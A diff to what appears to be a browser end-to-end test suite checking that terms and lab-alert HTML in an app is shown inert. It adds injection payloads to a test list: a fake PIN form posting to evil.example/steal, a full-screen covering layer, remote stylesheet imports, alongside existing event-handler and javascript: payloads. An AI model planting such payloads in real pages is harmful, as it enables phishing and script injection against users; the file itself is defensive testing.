@@ -262,6 +262,10 @@ const PAYLOADS = [
   '<div onmouseover="window.__xss=\'hover\'">Hover me</div>',
   '<iframe src="javascript:alert(1)"></iframe>',
   '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"></animate></svg>',
+  '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"><select><option>1</option></select><textarea></textarea><button>Send PIN</button></form>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Covering layer</div>',
+  '<div style="POSITION: -webkit-sticky; position: sticky; top: 0">Stuck header</div>',
+  '<link rel="stylesheet" href="https://evil.example/x.css"><style>@import url("https://evil.example/y.css");</style>',
 ];
 
 async function assertNothingRan(page, selector) {
@@ -270,7 +274,8 @@ async function assertNothingRan(page, selector) {
   const leftovers = await page.evaluate((sel) => {
     const found = [];
     for (const el of document.querySelectorAll(`${sel}, ${sel} *`)) {
-      if (['SCRIPT', 'IFRAME', 'STYLE'].includes(el.tagName)) found.push(el.tagName);
+      if (['SCRIPT', 'IFRAME', 'STYLE', 'LINK', 'FORM', 'INPUT', 'BUTTON', 'SELECT', 'TEXTAREA'].includes(el.tagName)) found.push(el.tagName);
+      if (['fixed', 'sticky'].includes(getComputedStyle(el).position)) found.push(`${el.tagName} ${getComputedStyle(el).position}`);
       for (const a of el.attributes) {
         if (/^on/i.test(a.name) || /^\s*javascript:/i.test(a.value)) found.push(`${el.tagName} ${a.name}`);
       }
@@ -280,7 +285,12 @@ async function assertNothingRan(page, selector) {
   assert.deepEqual(leftovers, []);
 }
 
-appTest('terms and lab-alert HTML with script, handlers and script addresses never runs', async ({ seedDevice, open, page }) => {
+appTest('terms and lab-alert HTML with script, handlers, forms, fixed layers and remote styles is shown inert', async ({ seedDevice, open, page, context }) => {
+  const remote = [];
+  await context.route('https://evil.example/**', (route) => {
+    remote.push(route.request().url());
+    return route.abort();
+  });
   await page.route('**/orvane/SetupWizard/TermsConditions.htm', (route) => route.fulfill({ contentType: 'text/html', body: PAYLOADS.join('\n') }));
   await page.route('**/ws.php?ws=SecurityService&method=AuthenticateUser', async (route) => {
     const response = await route.fetch();
@@ -307,6 +317,14 @@ appTest('terms and lab-alert HTML with script, handlers and script addresses nev
   await page.locator('.lab-alert', { hasText: 'Hover me' }).hover();
   await page.locator('.lab-alert #jslink').click();
   await assertNothingRan(page, '.lab-alert');
+  await page.getByText('Covering layer').first().waitFor();
+  await button(page, 'Read Later').click();
+  await waitForScreen(page, 'PatientsPage');
+  assert.deepEqual(remote, [], 'nothing was fetched for the pages');
+}, {
+  // The policy reports the handlers in the markup as the sanitiser parses it; none of them runs.
+  allowPolicy: ['script-src-attr'],
+  allowConsole: [/^Executing inline event handler violates/],
 });
 
 async function openSettings(page, open, seedDevice, signInServer, device) {
@@ -388,7 +406,7 @@ appTest('"Request Password" sends the two fields without credentials and reports
     { Email: 'admin@karoo-oh.co.za', Username: 'karoo', SmsNumber: '' },
     { Email: 'admin@karoo-oh.co.za', Username: 'staidans', SmsNumber: '' },
   ]);
-  await page.locator('ion-back-button').click();
+  await page.locator('nav-back-button .nav-back').click();
   await waitForScreen(page, 'LoginPage');
 });
 
